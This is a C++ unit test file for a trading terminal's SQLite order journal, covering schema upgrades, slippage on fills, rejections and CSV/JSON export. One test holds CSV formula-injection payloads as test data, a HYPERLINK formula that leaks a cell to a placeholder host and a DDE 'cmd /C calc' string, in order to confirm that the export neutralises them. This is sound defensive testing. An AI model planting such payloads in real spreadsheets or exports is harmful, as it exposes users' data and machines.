// The sends table against real SQLite files: the upgrade of an older journal, the fill reaching
// the send that created it, the answer helpers; and reading back: the read-only open with its
// refusals, and the export's CSV and JSON.
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <functional>
#include <string>
#include <tuple>
#include <vector>

#include <sqlite3.h>
#include <nlohmann/json.hpp>

#include "sqlite_rows.hpp"
#include "temp_dir.hpp"
#include "tessmoor/journal.hpp"
#include "tessmoor/journal_read.hpp"

namespace tessmoor {
namespace {

namespace fs = std::filesystem;
using testing::query_rows;
using testing::Rows;

// Opens its own connection, so it must run only when no journal writer still needs the database.
// SQLite creates a missing file on open, which is how the foreign and locked databases below come
// into being, and sqlite3_exec runs the semicolon-separated statements in turn, stopping at the
// first that fails.
void execute(const fs::path& path, const std::string& sql) {
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(path.c_str(), &db), SQLITE_OK);
    char* error = nullptr;
    EXPECT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, &error), SQLITE_OK) << (error ? error : "");
    sqlite3_free(error);
    sqlite3_close(db);
}

// Waits for the writer threads of the whole process, not of one journal, so each journal must have
// been stopped or dropped before the call; otherwise the wait runs its full minute and fails.
void drain() {
    ASSERT_TRUE(OrderJournal::wait_for_writers(std::chrono::seconds(60))) << "order-logger thread did not end";
}

// Writes through a journal and waits until it is all on disk.
void write_journal(const fs::path& path, const std::function<void(OrderJournal&)>& body) {
    auto journal = OrderJournal::start(path);
    ASSERT_TRUE(journal.has_value());
    body(*journal);
    // The journal is still alive here, so its writer would not end by itself: stop must come
    // before drain. Once both return, the rows can be read and the file altered by another
    // connection.
    journal->stop();
    drain();
}

// A limit send of 2 AAPL at 10.0, answered 42 ms after it was sent. Tests vary the side and the
// quote because slippage is measured from them; a missing bid or ask stands for no quote on
// screen. The id goes into the answer as a bare JSON number, so callers pass digits.
SendRecord send(std::string id, std::string side, std::optional<double> bid, std::optional<double> ask,
                std::string account = "ACC") {
    SendRecord r;
    r.sent_at_ms = 1'765'800'000'000;
    r.answered_at_ms = r.sent_at_ms + 42;
    r.source = "Shift+!";
    r.broker = "dxTrade";
    r.account = std::move(account);
    r.symbol = "AAPL";
    r.side = std::move(side);
    r.order_type = "LIMIT";
    r.tif = "DAY";
    r.quantity = 2;
    r.price = 10.0;
    r.bid = bid;
    r.ask = ask;
    r.last = 9.99;
    r.outcome = "ok";
    r.answer = "{\"orderId\":" + id + "}";
    // The id is moved out only after the answer above has been built from it; in the other order
    // the answer could lose its number.
    r.broker_order_id = std::move(id);
    return r;
}

// The id serves as both order id and chain id. Sells pass a negative quantity, and a status other
// than FILLED with quantity 0 gives an order that is still working.
Order filled(std::string id, double average, double quantity, std::string status = "FILLED") {
    Order o;
    o.orderId = id;
    o.orderChainId = id;
    o.version = 2;
    o.instrument = "AAPL";
    o.status = std::move(status);
    o.averagePrice = average;
    o.filledQuantity = quantity;
    return o;
}

class ExecutionJournalTest : public testing::TempDirTest {
protected:
    void TearDown() override {
        // Drained before the base class tears down, so that no writer thread still has a database
        // open in the test's folder by then, even when a test ended early on a failed assertion.
        drain();
        TempDirTest::TearDown();
    }
    fs::path db() const { return dir_ / "orders.db"; }
};

TEST_F(ExecutionJournalTest, OlderJournalGainsTheSendsTableWithItsOrdersUntouched) {
    // A journal as the terminal wrote it before sends were kept: version 0, the orders table only.
    write_journal(db(), [](OrderJournal& j) { j.log_orders("ACC", {filled("7", 10.0, 1)}); });
    execute(db(), "DROP TABLE sends; DROP TABLE executions; PRAGMA user_version = 0;");
    const Rows before = query_rows(db(), "SELECT * FROM orders");
    ASSERT_EQ(before.size(), 1u);

    write_journal(db(), [](OrderJournal&) {});
    EXPECT_EQ(query_rows(db(), "PRAGMA user_version"), (Rows{{"3"}}));
    EXPECT_EQ(query_rows(db(), "SELECT COUNT(*) FROM sends"), (Rows{{"0"}}));
    EXPECT_EQ(query_rows(db(), "SELECT * FROM orders"), before);

    // A file of a newer schema is not downgraded, and its orders are still written.
    execute(db(), "PRAGMA user_version = 7;");
    write_journal(db(), [](OrderJournal& j) {
        j.log_orders("ACC", {filled("8", 11.0, 1)});
        j.log_send(send("8", "BUY", 10.0, 10.1));
    });
    EXPECT_EQ(query_rows(db(), "PRAGMA user_version"), (Rows{{"7"}}));
    EXPECT_EQ(query_rows(db(), "SELECT COUNT(*) FROM orders"), (Rows{{"2"}}));
    EXPECT_EQ(query_rows(db(), "SELECT COUNT(*) FROM sends"), (Rows{{"0"}}));
}

TEST_F(ExecutionJournalTest, FirstSendsSchemaGainsStopParentAndKindWithItsRowsUnchanged) {
    // A journal of the first sends schema, with one send and its fill.
    write_journal(db(), [](OrderJournal& j) {
        j.log_send(send("1", "BUY", 9.95, 10.00));
        j.log_orders("ACC", {filled("1", 10.05, 2)});
    });
    execute(db(),
            "ALTER TABLE sends DROP COLUMN stop_price; ALTER TABLE sends DROP COLUMN parent_order_id; "
            "ALTER TABLE sends DROP COLUMN kind; DROP TABLE executions; PRAGMA user_version = 1;");
    const Rows before = query_rows(db(), "SELECT * FROM sends");
    ASSERT_EQ(before.size(), 1u);

    // Reopened: the columns come in one step, the old row reads as a new order, new rows fill them.
    write_journal(db(), [](OrderJournal& j) {
        SendRecord stop = send("12", "SELL", 9.95, 10.00);
        stop.order_type = "STOP";
        stop.price.reset();
        stop.stop_price = 9.80;
        stop.parent_order_id = "10";
        j.log_send(stop);
        SendRecord moved = send("12", "SELL", 9.95, 10.00);
        moved.order_type = "STOP";
        moved.price.reset();
        moved.stop_price = 9.85;
        moved.kind = "replace";
        j.log_send(moved);
        // The fill of order 12 belongs to the send that created it, not to its replacement.
        j.log_orders("ACC", {filled("12", 9.85, -2)});
    });
    EXPECT_EQ(query_rows(db(), "PRAGMA user_version"), (Rows{{"3"}}));
    Rows first = query_rows(db(), "SELECT * FROM sends WHERE id = 1");
    ASSERT_EQ(first.size(), 1u);
    EXPECT_EQ(first[0], [&] {
        auto row = before[0];
        row.insert(row.end(), {"NULL", "NULL", "new"});
        return row;
    }());
    EXPECT_EQ(
        query_rows(db(),
                   "SELECT order_type, price, stop_price, parent_order_id, kind, fill_price FROM sends "
                   "WHERE id > 1 ORDER BY id"),
        (Rows{{"STOP", "NULL", "9.8", "10", "new", "9.85"}, {"STOP", "NULL", "9.85", "NULL", "replace", "NULL"}}));
}

// Slippage is positive when the fill is worse than the quote: fill minus ask for a buy, bid minus
// fill for a sell. The money column multiplies it by the filled quantity, taken without its sign.
TEST_F(ExecutionJournalTest, FillReachesTheSendThatCreatedItWithSignedSlippage) {
    write_journal(db(), [](OrderJournal& j) {
        // Sent, then filled: a buy 0.05 above the ask (worse), a sell 0.02 above the bid (better).
        j.log_send(send("1", "BUY", 9.95, 10.00));
        j.log_send(send("2", "SELL", 10.00, 10.05));
        // Order 1 gives 10.05 - 10.00 = 0.05, times 2 = 0.1. Order 2 gives 10.00 - 10.02 = -0.02,
        // times 2 = -0.04; its quantity of -2 is stored in sends as 2.
        j.log_orders("ACC", {filled("1", 10.05, 2), filled("2", 10.02, -2)});
        // Filled before the send's row was written: the fill is found when it is.
        j.log_orders("ACC", {filled("3", 9.90, 2)});
        // The usual order of calls is reversed here: the fill is already in the orders table, and
        // writing the send must look it up. The sell at 9.90 against a bid of 10.00 gives 0.10, or
        // 0.2 for two.
        j.log_send(send("3", "SELL", 10.00, 10.10));
        // The same id in another account, and an order still working: no fill.
        j.log_send(send("4", "BUY", 9.95, 10.00, "OTHER"));
        // The fill arrives under ACC while the send went out under OTHER, so the account must
        // match as well as the order id.
        j.log_orders("ACC", {filled("4", 10.5, 2)});
        j.log_send(send("5", "BUY", 9.95, 10.00));
        j.log_orders("ACC", {filled("5", 10.0, 0, "WORKING")});
        // No quote on screen: the fill is kept, the slippage cannot be known.
        j.log_send(send("6", "BUY", std::nullopt, std::nullopt));
        j.log_orders("ACC", {filled("6", 10.0, 2)});
    });
    // Rounded to six places because differences of doubles such as 10.05 - 10.00 carry a tiny
    // binary remainder that would spoil a comparison as text.
    const Rows rows = query_rows(db(),
                                 "SELECT broker_order_id, fill_price, filled_quantity, round(slippage, 6), "
                                 "round(slippage_money, 6) FROM sends ORDER BY broker_order_id");
    EXPECT_EQ(rows, (Rows{{"1", "10.05", "2.0", "0.05", "0.1"},
                          {"2", "10.02", "2.0", "-0.02", "-0.04"},
                          {"3", "9.9", "2.0", "0.1", "0.2"},
                          {"4", "NULL", "NULL", "NULL", "NULL"},
                          {"5", "NULL", "NULL", "NULL", "NULL"},
                          {"6", "10.0", "2.0", "NULL", "NULL"}}));
    // The send itself, as written.
    EXPECT_EQ(query_rows(db(),
                         "SELECT sent_at, answered_at, source, broker, account, symbol, side, order_type, tif, "
                         "quantity, price, bid, ask, last, outcome, answer FROM sends WHERE broker_order_id = '1'"),
              (Rows{{"1765800000000", "1765800000042", "Shift+!", "dxTrade", "ACC", "AAPL", "BUY", "LIMIT", "DAY",
                     "2.0", "10.0", "9.95", "10.0", "9.99", "ok", "{\"orderId\":1}"}}));
}

TEST_F(ExecutionJournalTest, ARejectionAfterTheAnswerOrBeforeItEndsTheSendRejectedWithTheReason) {
    const std::string reason = "TWS error 110: The price does not conform to the minimum price variation.";
    write_journal(db(), [&](OrderJournal& j) {
        // Answered, then rejected on the stream: the row no longer reads "ok".
        j.log_send(send("1", "BUY", 9.95, 10.00));
        j.log_rejection("ACC", "1", reason);
        // Rejected before the answer was taken in: the row is written rejected.
        j.log_rejection("ACC", "2", reason);
        j.log_send(send("2", "BUY", 9.95, 10.00));
        // The same id in another account, a send that already failed, a replacement: untouched.
        j.log_send(send("3", "BUY", 9.95, 10.00, "OTHER"));
        j.log_rejection("ACC", "3", reason);
        SendRecord failed = send("4", "BUY", 9.95, 10.00);
        failed.outcome = "error";
        j.log_send(failed);
        j.log_rejection("ACC", "4", reason);
        SendRecord replaced = send("5", "BUY", 9.95, 10.00);
        replaced.kind = "replace";
        j.log_send(replaced);
        j.log_rejection("ACC", "5", reason);
    });
    EXPECT_EQ(query_rows(db(), "SELECT broker_order_id, outcome, answer FROM sends ORDER BY id"),
              (Rows{{"1", "rejected", "{\"orderId\":1} — " + reason},
                    {"2", "rejected", "{\"orderId\":2} — " + reason},
                    {"3", "ok", "{\"orderId\":3}"},
                    {"4", "error", "{\"orderId\":4}"},
                    {"5", "ok", "{\"orderId\":5}"}}));
}

TEST(SendAnswer, OutcomeAndLength) {
    EXPECT_STREQ(send_outcome(true, false), "ok");
    EXPECT_STREQ(send_outcome(false, true), "unknown");
    EXPECT_STREQ(send_outcome(false, false), "error");

    // Cut to 1 KiB without splitting a character: "é" is two bytes across the limit.
    const std::string long_answer = std::string(kSendAnswerLimit - 1, 'a') + "é" + "tail";
    EXPECT_EQ(cut_send_answer(long_answer), std::string(kSendAnswerLimit - 1, 'a'));
    EXPECT_EQ(cut_send_answer("short"), "short");
}

TEST_F(ExecutionJournalTest, ReaderRefusesWhatIsNotAReadableJournal) {
    write_journal(db(), [](OrderJournal& j) { j.log_orders("ACC", {filled("1", 10, 1)}); });
    const fs::path newer = dir_ / "newer.db";
    fs::copy_file(db(), newer);
    execute(newer, "PRAGMA user_version = 4;");
    const fs::path foreign = dir_ / "foreign.db";
    execute(foreign, "CREATE TABLE t (x);");
    const fs::path text = write("notes.db", "these are not the orders you are looking for\n");

    struct Case {
        fs::path path;
        std::string says;
    };
    const std::vector<Case> cases = {
        {dir_ / "missing.db", "no journal at"},
        {text, "is not an SQLite database"},
        {newer, "newer tessmoor (journal schema 4"},
        {foreign, "not a tessmoor journal"},
        {dir_, "is a folder"},
    };
    for (const Case& c : cases) {
        const auto opened = JournalReader::open(c.path);
        ASSERT_FALSE(opened.has_value()) << c.path;
        EXPECT_NE(opened.error().find(c.says), std::string::npos) << opened.error();
        EXPECT_EQ(opened.error().find('\n'), std::string::npos) << opened.error();
    }
    EXPECT_FALSE(fs::exists(dir_ / "missing.db"));
}

TEST_F(ExecutionJournalTest, ReaderReportsALockedJournal) {
    const fs::path locked = dir_ / "locked.db";
    // The rollback journal mode matters: there an exclusive transaction shuts readers out, whereas
    // in write-ahead mode readers carry on beside a writer and nothing would be locked for them.
    execute(locked, "PRAGMA journal_mode=DELETE; CREATE TABLE orders (id INTEGER PRIMARY KEY);");
    sqlite3* holder = nullptr;
    ASSERT_EQ(sqlite3_open(locked.c_str(), &holder), SQLITE_OK);
    ASSERT_EQ(sqlite3_exec(holder, "BEGIN EXCLUSIVE;", nullptr, nullptr, nullptr), SQLITE_OK);
    const auto opened = JournalReader::open(locked);
    // The lock is released and the connection closed before the assertions, so a failed one cannot
    // return early with the handle still open.
    sqlite3_exec(holder, "ROLLBACK;", nullptr, nullptr, nullptr);
    sqlite3_close(holder);
    ASSERT_FALSE(opened.has_value());
    EXPECT_NE(opened.error().find("is locked"), std::string::npos) << opened.error();
}

// The export into a string, through a temporary file.
std::string export_text(const JournalReader& reader, JournalTable table, ExportFormat format,
                        const TimeRange& range = {}) {
    // tmpfile has no name to clean up and is removed when it is closed.
    std::FILE* file = std::tmpfile();
    EXPECT_NE(file, nullptr);
    const auto done = export_journal(reader, table, format, range, file);
    EXPECT_TRUE(done.has_value()) << (done ? "" : done.error());
    // The export leaves the position at the end. C also requires a repositioning call between
    // writing to a stream and reading from it.
    std::rewind(file);
    std::string text;
    char buffer[4096];
    std::size_t n;
    while ((n = std::fread(buffer, 1, sizeof buffer, file)) > 0) text.append(buffer, n);
    std::fclose(file);
    return text;
}

// One send has every character that CSV must quote, the other is three days later to give the time
// range something to leave out.
TEST_F(ExecutionJournalTest, ExportQuotesCsvAndWritesValidJsonWithinTheRange) {
    write_journal(db(), [](OrderJournal& j) {
        SendRecord awkward = send("1", "BUY", 9.95, 10.0);
        awkward.answer = "line one\r\nsaid \"no\", twice";
        awkward.outcome = "error";
        // A missing id must come out as an empty CSV cell and as null in JSON, not as an empty
        // string there.
        awkward.broker_order_id.reset();
        j.log_send(awkward);
        SendRecord later = send("2", "SELL", 9.95, 10.0);
        later.sent_at_ms += 3 * 86'400'000;
        later.answered_at_ms = later.sent_at_ms + 7;
        j.log_send(later);
    });
    // Nothing the reader does may change the journal, down to its schema version.
    execute(db(), "PRAGMA user_version = 0;");
    const auto reader = JournalReader::open(db());
    ASSERT_TRUE(reader.has_value()) << reader.error();

    const std::string csv = export_text(*reader, JournalTable::Sends, ExportFormat::Csv);
    // The header fixes the column order for whoever reads the export. The three columns of schema
    // 2 stand last, as they do in an upgraded table.
    EXPECT_TRUE(
        csv.starts_with("id,sent_at,answered_at,source,broker,account,symbol,side,order_type,tif,quantity,"
                        "price,bid,ask,last,outcome,answer,broker_order_id,fill_price,filled_quantity,"
                        "slippage,slippage_money,stop_price,parent_order_id,kind\r\n"))
        << csv;
    // The answer is wrapped in quotes, its own quotes are doubled, and its line break is kept
    // inside the cell. Seven empty cells follow, from the broker order id to the parent order id,
    // and then the kind.
    EXPECT_NE(csv.find("\r\n1,1765800000000,1765800000042,Shift+!,dxTrade,ACC,AAPL,BUY,LIMIT,DAY,2.0,10.0,9.95,"
                       "10.0,9.99,error,\"line one\r\nsaid \"\"no\"\", twice\",,,,,,,,new\r\n"),
              std::string::npos)
        << csv;

    const auto json = nlohmann::json::parse(export_text(*reader, JournalTable::Sends, ExportFormat::Json));
    ASSERT_EQ(json.size(), 2u);
    // JSON keeps types as well as text: the line break and quotes come back as stored, the bid is
    // a number rather than a string, and the absent id is null.
    EXPECT_EQ(json[0]["answer"], "line one\r\nsaid \"no\", twice");
    EXPECT_EQ(json[0]["bid"], 9.95);
    EXPECT_TRUE(json[0]["broker_order_id"].is_null());
    EXPECT_EQ(json[1]["sent_at"], 1'765'800'000'000 + 3 * 86'400'000);

    // A range holds the first send only; an empty range gives the header alone, or [].
    const TimeRange first_day{1'765'800'000'000 - 1000, 1'765'800'000'000 + 86'400'000};
    // The range runs from one second before the first send to a day after it; the second send,
    // three days on, falls outside.
    EXPECT_EQ(nlohmann::json::parse(export_text(*reader, JournalTable::Sends, ExportFormat::Json, first_day)).size(),
              1u);
    const TimeRange before{0, 1000};
    EXPECT_EQ(export_text(*reader, JournalTable::Sends, ExportFormat::Json, before), "[]\n");
    const std::string orders = export_text(*reader, JournalTable::Orders, ExportFormat::Csv, before);
    EXPECT_TRUE(orders.starts_with("id,logged_at,account_id,order_id,")) << orders;
    // Exactly one line break means the header row and no data.
    EXPECT_EQ(std::count(orders.begin(), orders.end(), '\n'), 1);

    // Still 0 after all the exports: had the reader upgraded the schema as the writer does on
    // start, this would read 2.
    EXPECT_EQ(query_rows(db(), "PRAGMA user_version"), (Rows{{"0"}}));
}

// RFC 4180 lines back into cells: quoted fields may hold commas, quotes and line breaks.
std::vector<std::vector<std::string>> parse_csv(const std::string& text) {
    // Starts with one row holding one empty cell, so characters can be appended to the last cell
    // without checking for emptiness.
    std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
    bool quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted) {
            if (c != '"') {
                rows.back().back() += c;
            } else if (i + 1 < text.size() && text[i + 1] == '"') {
                // Two quotes in a row inside a quoted cell stand for one; the second is skipped so
                // that it does not close the cell.
                rows.back().back() += '"';
                ++i;
            } else {
                quoted = false;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            rows.back().emplace_back();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            // Outside quotes only CR followed by LF ends a row. A lone CR or LF is kept as cell
            // text by the last branch.
            ++i;
            rows.emplace_back(1);
        } else {
            rows.back().back() += c;
        }
    }
    // The line break after the last row opens a row that never gets content; it is dropped so that
    // the size equals the number of lines.
    if (rows.back() == std::vector<std::string>(1)) rows.pop_back();
    return rows;
}

// A spreadsheet runs a cell starting with = + - @ tab or CR as a formula: such text (a symbol or
// a broker's answer is outside input) is exported with a leading apostrophe; numbers, negative
// ones included, stay numbers.
TEST_F(ExecutionJournalTest, CsvExportNeutralisesFormulaTextAndKeepsNegativeNumbers) {
    struct Case {
        std::string text;
        std::string cell;  // as a spreadsheet's CSV reader sees it
    };
    // Only the first character decides: "BRK=B" has its equals sign inside and stays as it is.
    // "-2+3" gets the apostrophe because it is text, although negative values in numeric columns
    // must not.
    const std::vector<Case> cases = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")"},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"AAPL", "AAPL"},
        {"BRK=B", "BRK=B"},
        {"", ""},
    };
    write_journal(db(), [&](OrderJournal& j) {
        int id = 0;
        for (const Case& c : cases) {
            // A sell filled 0.02 above the bid: slippage -0.02, better for the trader.
            SendRecord r = send(std::to_string(++id), "SELL", 10.00, 10.05);
            r.symbol = c.text;
            r.answer = c.text;
            // With a fill at -0.48 the sell's slippage is -0.5 - (-0.48) = -0.02, and for two
            // units -0.04, so four numeric cells start with a minus sign.
            r.bid = -0.5;  // a spread product's quote may be negative
            j.log_send(r);
            Order o = filled(std::to_string(id), -0.48, -2);
            o.instrument = c.text;
            j.log_orders("ACC", {o});
        }
    });
    const auto reader = JournalReader::open(db());
    ASSERT_TRUE(reader.has_value()) << reader.error();

    const auto sends = parse_csv(export_text(*reader, JournalTable::Sends, ExportFormat::Csv));
    // One row per case plus the header; a line break wrongly left outside quotes, as the CR case
    // could cause, would change the count.
    ASSERT_EQ(sends.size(), cases.size() + 1);
    const auto& head = sends[0];
    // Looks cells up by header name, so the checks do not depend on column positions.
    const auto column = [&](const char* name) {
        return static_cast<std::size_t>(std::find(head.begin(), head.end(), name) - head.begin());
    };
    for (std::size_t i = 0; i < cases.size(); ++i) {
        SCOPED_TRACE(cases[i].text);
        const auto& row = sends[i + 1];
        ASSERT_EQ(row.size(), head.size());
        EXPECT_EQ(row[column("symbol")], cases[i].cell);
        EXPECT_EQ(row[column("answer")], cases[i].cell);
        EXPECT_EQ(row[column("bid")], "-0.5");
        EXPECT_EQ(row[column("fill_price")], "-0.48");
        // Subtracting the doubles leaves a tiny remainder, so this exact text also requires the
        // number to be written in its short form.
        EXPECT_EQ(row[column("slippage")], "-0.02");
        EXPECT_EQ(row[column("slippage_money")], "-0.04");
    }
    const auto orders = parse_csv(export_text(*reader, JournalTable::Orders, ExportFormat::Csv));
    ASSERT_EQ(orders.size(), cases.size() + 1);
    const auto& order_head = orders[0];
    const auto instrument = std::find(order_head.begin(), order_head.end(), "instrument") - order_head.begin();
    // The orders table keeps the broker's sign, so a sell reads -2.0 here, while the same fill is
    // stored as 2.0 in sends.
    const auto filled_quantity =
        std::find(order_head.begin(), order_head.end(), "filled_quantity") - order_head.begin();
    for (std::size_t i = 0; i < cases.size(); ++i) {
        EXPECT_EQ(orders[i + 1][static_cast<std::size_t>(instrument)], cases[i].cell) << cases[i].text;
        EXPECT_EQ(orders[i + 1][static_cast<std::size_t>(filled_quantity)], "-2.0") << cases[i].text;
    }
    // JSON is for programs: the text goes out as it was.
    const auto json = nlohmann::json::parse(export_text(*reader, JournalTable::Sends, ExportFormat::Json));
    EXPECT_EQ(json[0]["symbol"], cases[0].text);

    // Checks the quoting function directly on the same cases. The line break completes the row;
    // for the empty text the parser then drops only the trailing row and leaves one empty cell.
    for (const Case& c : cases) EXPECT_EQ(parse_csv(csv_text_field(c.text) + "\r\n").at(0).at(0), c.cell) << c.text;
}

// Stored text is not always UTF-8 (a broker's answer in another encoding, a file edited by hand):
// the JSON export replaces each byte that is not part of a UTF-8 character with U+FFFD and
// always parses; well-formed characters pass unchanged.
TEST_F(ExecutionJournalTest, JsonExportOfTextThatIsNotUtf8StillParses) {
    struct Case {
        std::string stored;
        std::string exported;
    };
    const std::string bad = "\xef\xbf\xbd";  // U+FFFD
    // Replacement goes byte by byte, not once per broken sequence: a euro sign cut after two bytes
    // gives two marks, an encoded surrogate three, and a four-byte value beyond U+10FFFF four. The
    // last case adds a quote, a backslash and a control character, which must be escaped and come
    // back unchanged.
    const std::vector<Case> cases = {
        {"caf\xc3\xa9 \xe2\x82\xac \xf0\x9f\x98\x80", "caf\xc3\xa9 \xe2\x82\xac \xf0\x9f\x98\x80"},
        {"Latin-1 caf\xe9!", "Latin-1 caf" + bad + "!"},
        {"\xff\xfe", bad + bad},
        {"cut \xc3", "cut " + bad},
        {"cut \xe2\x82", "cut " + bad + bad},
        {"overlong \xc0\xaf \xe0\x80\xaf", "overlong " + bad + bad + " " + bad + bad + bad},
        {"surrogate \xed\xa0\x80", "surrogate " + bad + bad + bad},
        {"beyond \xf4\x90\x80\x80", "beyond " + bad + bad + bad + bad},
        {"stray \x80 \"q\" \\ \x01", "stray " + bad + " \"q\" \\ \x01"},
    };
    write_journal(db(), [&](OrderJournal& j) {
        int id = 0;
        for (const Case& c : cases) {
            SendRecord r = send(std::to_string(++id), "BUY", 9.95, 10.0);
            r.answer = c.stored;
            // The same bytes go into the symbol, so a second text column of the row must be
            // cleaned too or the whole export fails to parse.
            r.symbol = c.stored;
            j.log_send(r);
            Order o = filled(std::to_string(id), 10.0, 1);
            o.instrument = c.stored;
            j.log_orders("ACC", {o});
        }
    });
    const auto reader = JournalReader::open(db());
    ASSERT_TRUE(reader.has_value()) << reader.error();
    for (const JournalTable table : {JournalTable::Sends, JournalTable::Orders}) {
        const std::string text = export_text(*reader, table, ExportFormat::Json);
        // Parsing without exceptions returns a discarded value on bad input, so the next assertion
        // can print the offending text.
        const auto json = nlohmann::json::parse(text, nullptr, false);
        ASSERT_FALSE(json.is_discarded()) << text;
        ASSERT_EQ(json.size(), cases.size());
        const char* field = table == JournalTable::Sends ? "answer" : "instrument";
        for (std::size_t i = 0; i < cases.size(); ++i) EXPECT_EQ(json[i][field], cases[i].exported) << i;
    }
}

TEST(LocalDates, ParsedStrictlyAndDaysFollowTheCalendar) {
    // Each entry breaks one rule: a day or month that does not exist, missing zero padding, a
    // short year, other separators, empty text, trailing characters, and a year before 1970.
    for (const char* bad :
         {"2026-02-29", "2026-13-01", "2026-1-01", "26-01-01", "2026/01/01", "", "2026-01-01x", "1969-12-31"})
        EXPECT_FALSE(parse_local_date(bad).has_value()) << bad;
    const auto leap = parse_local_date("2028-02-29");
    ASSERT_TRUE(leap.has_value());
    // Takes the day across a month end in a leap year, and below across a year end, where month
    // and year must both carry.
    const LocalDate next = next_day(*leap);
    EXPECT_EQ(std::tuple(next.year, next.month, next.day), std::tuple(2028, 3u, 1u));
    const LocalDate new_year = next_day(LocalDate{2026, 12, 31});
    EXPECT_EQ(std::tuple(new_year.year, new_year.month, new_year.day), std::tuple(2027, 1u, 1u));

    // One day and one second after the epoch: 86,400 s + 1 s = 86,401,000 ms. The form with a
    // space and no zone, as SQLite's datetime writes it, must give the same value, so it is read
    // as UTC.
    EXPECT_EQ(time_text_ms("1970-01-02T00:00:01Z"), 86'401'000);
    EXPECT_EQ(time_text_ms("1970-01-02 00:00:01"), 86'401'000);
    // The fraction is a decimal part of a second, so .25 is 250 ms and not 25.
    EXPECT_EQ(time_text_ms("1970-01-01T00:00:00.25Z"), 250);
    EXPECT_EQ(time_text_ms("yesterday"), std::nullopt);
}

// The orders export reads oldest first by each order's time, whatever order the rows were written
// in: a refresh journals a whole list at once, and a newer version of an order replaces its row.
TEST_F(ExecutionJournalTest, OrdersExportIsInTheOrdersTimeOrder) {
    const auto at = [](std::string id, std::optional<std::string> transaction, std::optional<std::string> issue) {
        Order o = filled(id, 10.0, 1.0, "WORKING");
        o.transactionTime = std::move(transaction);
        o.issueTime = std::move(issue);
        return o;
    };
    write_journal(db(), [&](OrderJournal& j) {
        j.log_orders(
            "ACC", {at("late", "2024-05-01T10:00:02Z", {}), at("early", "2024-05-01T09:59:00Z", {}),
                    at("half", "2024-05-01T10:00:00.500Z", {}), at("tenth", "2024-05-01T10:00:00.100Z", {}),
                    at("issued", {}, "2024-05-01T09:30:00Z"), at("unreadable", "not a time", "2024-05-01T09:45:00Z")});
        // An order journalled again replaces its row, under a new id: still where its time puts it.
        j.log_orders("ACC", {at("early", "2024-05-01T09:59:00Z", {})});
    });
    const auto reader = JournalReader::open(db());
    ASSERT_TRUE(reader.has_value()) << reader.error();
    const std::vector<std::string> want = {"issued", "unreadable", "early", "tenth", "half", "late"};
    const auto ids = [](const std::string& text) {
        std::vector<std::string> out;
        for (const auto& row : nlohmann::json::parse(text)) out.push_back(row["order_id"]);
        return out;
    };
    EXPECT_EQ(ids(export_text(*reader, JournalTable::Orders, ExportFormat::Json)), want);
    const auto csv = parse_csv(export_text(*reader, JournalTable::Orders, ExportFormat::Csv));
    const auto column = std::find(csv[0].begin(), csv[0].end(), "order_id") - csv[0].begin();
    std::vector<std::string> shown;
    for (std::size_t r = 1; r < csv.size(); ++r) shown.push_back(csv[r][static_cast<std::size_t>(column)]);
    EXPECT_EQ(shown, want);
}

}  // namespace
}  // namespace tessmoor
